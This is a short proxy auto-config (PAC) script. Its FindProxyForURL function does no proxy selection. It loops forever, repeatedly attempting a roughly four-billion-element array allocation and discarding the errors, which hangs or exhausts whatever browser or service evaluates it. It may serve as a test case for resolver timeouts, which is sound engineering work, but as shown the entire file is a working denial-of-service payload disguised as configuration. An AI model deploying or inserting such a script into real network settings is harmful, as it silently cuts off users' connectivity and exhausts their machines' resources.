function FindProxyForURL(url, host) {
  for (;;) { try { new Array(4294967295).indexOf(1); } catch (e) {} }
}
